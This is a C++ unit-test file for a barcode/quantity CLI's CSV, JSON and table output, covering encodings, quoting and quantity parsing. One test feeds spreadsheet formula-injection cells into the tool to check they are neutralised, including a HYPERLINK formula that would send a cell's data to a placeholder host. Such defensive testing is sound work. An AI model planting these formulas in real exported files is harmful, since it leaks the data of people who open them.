#include "lib/output/record_format.h"

#include <gtest/gtest.h>

#include "lib/output/json_writer.h"
#include "lib/text/utf8.h"

namespace pdt::cli {
namespace {

TEST(RecordFormat, Utf8Validity) {
    const std::pair<std::string, bool> cases[] = {
        {"4600000000015", true},
        {"\xD0\x9C\xD0\xBE\xD0\xBB", true},  // "Мол"
        {"\xF0\x9F\x98\x80", true},          // U+1F600
        {"\xF4\x8F\xBF\xBF", true},          // U+10FFFF, the last code point
        {"\xF4\x90\x80\x80", false},         // U+110000, past the last one
        {"\x80", false},                     // stray continuation byte
        {"\xC0\xAF", false},                 // overlong "/"
        {"\xED\xA0\x80", false},             // surrogate
        {"\xE2\x82", false},                 // cut short
        {"\xCC\xEE\xEB", false},             // cp1251 "Мол"
    };
    for (const auto& [text, valid] : cases) EXPECT_EQ(IsValidUtf8(text), valid) << text;
}

TEST(RecordFormat, CsvQuotesOnlyWhatNeedsIt) {
    const std::pair<std::string, std::string> cases[] = {
        {"4600000000015", "4600000000015"},
        {"a,b", "\"a,b\""},
        {"say \"hi\"", "\"say \"\"hi\"\"\""},
        {"two\nlines", "\"two\nlines\""},
        {"lone\rCR", "\"lone\rCR\""},  // a reader would end the record there
        {"A=B", "A=B"},
        {"\xCC\xEE\xEB", "\xCC\xEE\xEB"},  // bytes as they came
    };
    for (const auto& [field, expected] : cases) EXPECT_EQ(CsvField(field), expected);
    EXPECT_EQ(FormatCsv({{"A1", "5"}, {"B,2", "7"}}), "barcode,quantity\r\nA1,5\r\n\"B,2\",7\r\n");
}

// A cell a spreadsheet would evaluate gets a leading "'"; a whole number by
// the quantity rule is a number and stays one. (tests/cli/spreadsheet_test.py
// has Gnumeric read such cells.)
TEST(RecordFormat, NoCsvCellIsAFormula) {
    const std::pair<std::string, std::string> cases[] = {
        {"=2+3", "'=2+3"},
        {"=HYPERLINK(\"http://e.example/?\"&A4)", "'=HYPERLINK(\"http://e.example/?\"&A4)"},
        {"+A1", "'+A1"},
        {"-A1", "'-A1"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\t=1+1", "'\t=1+1"},
        {"\r=1+2", "'\r=1+2"},
        {"  =1+1", "'  =1+1"},  // leading spaces do not hide it
        {"-5", "-5"},
        {"-0", "-0"},
        {"+7", "+7"},
        {" -12", " -12"},
        {"-", "'-"},
        {"--5", "'--5"},
        {"-99999999999", "'-99999999999"},  // no 32-bit number: text
        {"4600000000015", "4600000000015"},
        {"A=B", "A=B"},
        {"", ""},
        {"   ", "   "},
    };
    for (const auto& [cell, expected] : cases) EXPECT_EQ(SpreadsheetSafe(cell), expected) << cell;
    EXPECT_EQ(FormatCsv({{"=2+3", "=A4*1000"}, {"-A1", "-5"}, {"B", "-0"}}),
              "barcode,quantity\r\n'=2+3,'=A4*1000\r\n'-A1,-5\r\nB,0\r\n");
    // --raw-csv: the cells as they came, the bytes undecoded.
    EXPECT_EQ(FormatCsv({{"=2+3", "=A4*1000"}, {"\xCC\xEE\xEB", " 5"}}, {}, {.raw = true}),
              "barcode,quantity\r\n=2+3,=A4*1000\r\n\xCC\xEE\xEB,5\r\n");
}

TEST(RecordFormat, CsvDialects) {
    const std::vector<Record> records = {{"A;1", "5"}, {"B,2", "-7"}, {"C\t3", "x"}};
    EXPECT_EQ(FormatCsv(records, {}, ExcelCsvDialect()),
              "\xEF\xBB\xBF"
              "barcode;quantity\r\n\"A;1\";5\r\nB,2;-7\r\nC\t3;x\r\n");
    EXPECT_EQ(FormatCsv(records, {}, {.delimiter = '\t'}),
              "barcode\tquantity\r\nA;1\t5\r\nB,2\t-7\r\n\"C\t3\"\tx\r\n");
}

// CSV is UTF-8 text: cp1251 (the default for bytes that are not UTF-8, or
// named) decoded, a byte that is no character kept visible as \xNN.
TEST(TextEncoding, DecodedOrVisible) {
    const struct {
        std::string bytes;
        TextEncoding encoding;
        std::string text;
    } cases[] = {
        {"\xCC\xEE\xEB\xEE\xEA\xEE", TextEncoding::kAuto, "Молоко"},
        {"Молоко", TextEncoding::kAuto, "Молоко"},  // valid UTF-8 stays UTF-8
        {"A\x98" "B", TextEncoding::kAuto, "A\\x98B"},
        {"A\x98" "B", TextEncoding::kCp1251, "A\\x98B"},
        {"\xCC\xEE\xEB", TextEncoding::kCp1251, "Мол"},
        {"\x8C\xAE\xAB", TextEncoding::kCp866, "Мол"},
        {"\xE4", TextEncoding::kLatin1, "ä"},
        {"\x9B[2J", TextEncoding::kLatin1, "\\x9B[2J"},  // a C1 control shows nothing
        {"ok\xFF\xD0\x9C", TextEncoding::kUtf8, "ok\\xFFМ"},
    };
    for (const auto& c : cases) EXPECT_EQ(DecodeText(c.bytes, c.encoding), c.text) << c.bytes;
    EXPECT_EQ(FormatCsv({{"\xCC\xEE\xEB", "5"}}), "barcode,quantity\r\nМол,5\r\n");
    EXPECT_EQ(ParseEncoding("auto"), TextEncoding::kAuto);
}

TEST(RecordFormat, JsonStaysValidForAnyBytes) {
    EXPECT_EQ(JsonString("A\"\\\n\x01"), "\"A\\\"\\\\\\n\\u0001\"");
    EXPECT_EQ(JsonString("\xD0\x9C"), "\"\xD0\x9C\"");  // valid UTF-8 passes through
    EXPECT_EQ(JsonString("\xCC\xEE"), "\"\\u00cc\\u00ee\"");
    EXPECT_EQ(JsonString("\xF4\x90\x80\x80"), "\"\\u00f4\\u0090\\u0080\\u0080\"");
    EXPECT_EQ(FormatJson({}), "[]\n");
    // A barcode that is not UTF-8 also carries its exact bytes.
    // ... and its text as the default encoding reads it (cp1251 for bytes that
    // are not UTF-8).
    EXPECT_EQ(FormatJson({{"A=1", "5"}, {"\xFF", "7"}}, {.rawQuantity = true}),
              "[\n  {\"barcode\": \"A=1\", \"quantity\": \"5\"},\n"
              "  {\"barcode\": \"\\u00ff\", \"barcode_hex\": \"ff\", \"barcode_text\": \"я\", "
              "\"quantity\": \"7\"}\n]\n");
    EXPECT_EQ(FormatJson({{"\xF4\x90\x80\x80", "1"}}, {.rawQuantity = true}),
              "[\n  {\"barcode\": \"\\u00f4\\u0090\\u0080\\u0080\", \"barcode_hex\": \"f4908080\", "
              "\"barcode_text\": \"фђЂЂ\", \"quantity\": \"1\"}\n]\n");
}

// The quantity rule is applied where a record is shown, never to the record:
// the terminal's bytes stay as they came, and every format shows one record
// the same way.
TEST(RecordView, TheQuantityRuleIsAppliedInTheViewOnly) {
    const std::vector<Record> records = {{"A1", " +12"}, {"B2", "many"}, {"C3", "99999999999"}};
    const std::vector<Record> before = records;
    EXPECT_EQ(FormatCsv(records), "barcode,quantity\r\nA1,12\r\nB2,many\r\nC3,99999999999\r\n");
    EXPECT_EQ(FormatJson(records),
              "[\n  {\"barcode\": \"A1\", \"quantity\": 12},\n"
              "  {\"barcode\": \"B2\", \"quantity\": \"many\"},\n"
              "  {\"barcode\": \"C3\", \"quantity\": \"99999999999\"}\n]\n");
    EXPECT_EQ(FormatCsv(records, {.rawQuantity = true}),
              "barcode,quantity\r\nA1, +12\r\nB2,many\r\nC3,99999999999\r\n");
    EXPECT_EQ(records, before);

    const QuantityFindings findings = FindBadQuantities(records, {}, DriverSettings{}, 3);
    EXPECT_EQ(findings.bad, 2u);
    ASSERT_EQ(findings.messages.size(), 2u);
    EXPECT_NE(findings.messages[0].find("record 2 (barcode \"B2\")"), std::string::npos);
    EXPECT_NE(findings.messages[0].find("bytes: 6d 61 6e 79"), std::string::npos);
    EXPECT_EQ(FindBadQuantities(records, {.rawQuantity = true}, DriverSettings{}, 3).bad, 0u);
}

// When the quantity field holds no whole numbers but another field did in
// every record, the findings name it; never the barcode or the quantity field
// itself, nor a field beyond those the header announced.
TEST(RecordView, AFieldOfWholeNumbersIsOfferedAsTheQuantityField) {
    const std::vector<Record> records = {{"A1", "x"}};
    DriverSettings settings;
    settings.barcodeField = 1;
    settings.quantityField = 2;
    const char* hint3 = "field 3 holds whole numbers: try --quantity-field 3";
    struct Case {
        const char* name;
        uint64_t wholeNumberFields;
        int32_t fields;
        std::vector<Record> records;
        const char* hint;  // none: no hint
    } cases[] = {
        {"third field", 0b100, 3, records, hint3},
        {"barcode and quantity fields skipped", 0b111, 3, records, hint3},
        {"the first of several", 0b1100, 4, records, hint3},
        {"beyond the announced fields", 0b1000, 3, records, nullptr},
        {"fields unknown", 0b1000, 0, records, "field 4 holds whole numbers: try --quantity-field 4"},
        {"no whole-number field", 0b011, 3, records, nullptr},
        {"quantities all good", 0b100, 3, {{"A1", "5"}}, nullptr},
    };
    for (const Case& c : cases) {
        const QuantityFindings findings =
            FindBadQuantities(c.records, {}, settings, c.fields, c.wholeNumberFields);
        const bool hinted =
            !findings.messages.empty() && findings.messages.back() == (c.hint ? c.hint : "");
        EXPECT_EQ(hinted, c.hint != nullptr) << c.name;
        for (const std::string& message : findings.messages) {
            if (!c.hint) {
                EXPECT_EQ(message.find("holds whole numbers"), std::string::npos) << c.name;
            }
        }
    }
}

// The view carries what every format needs: the bytes, the quantity by the
// rule, the decoded texts, and hex where the bytes are not UTF-8, for the
// file's JSON and the bridge's compact JSON alike.
TEST(RecordView, JsonMembersOfOneRecord) {
    const Record record{"\xc7\xe0\xea\xe0\xe7", "\xe4\xe2\xe0"};  // cp1251 "Заказ", "два"
    const RecordView view = ViewOf(record, {.encoding = TextEncoding::kCp1251});
    EXPECT_FALSE(view.quantityNumber);
    EXPECT_EQ(view.ShownBarcode(), "Заказ");
    EXPECT_EQ(view.ShownQuantity(), "два");
    JsonObject compact;
    AddRecordMembers(compact, view);
    EXPECT_EQ(compact.Text(),
              "{\"barcode\":\"\\u00c7\\u00e0\\u00ea\\u00e0\\u00e7\",\"barcode_hex\":\"c7e0eae0e7\","
              "\"barcode_text\":\"Заказ\",\"quantity\":\"\\u00e4\\u00e2\\u00e0\","
              "\"quantity_hex\":\"e4e2e0\",\"quantity_text\":\"два\"}");
    EXPECT_EQ(FormatTable({record}, {.encoding = TextEncoding::kCp1251}),
              "#  Barcode  Quantity\n"
              "-  -------  --------\n"
              "1  Заказ         два\n");
}

TEST(RecordFormat, TableAlignsByCharactersNotBytes) {
    std::string table = FormatTable({{"Молоко", "12"}, {"4600000000015", "7"}});
    EXPECT_EQ(table,
              "#  Barcode        Quantity\n"
              "-  -------------  --------\n"
              "1  Молоко               12\n"
              "2  4600000000015         7\n");
}

}  // namespace
}  // namespace pdt::cli
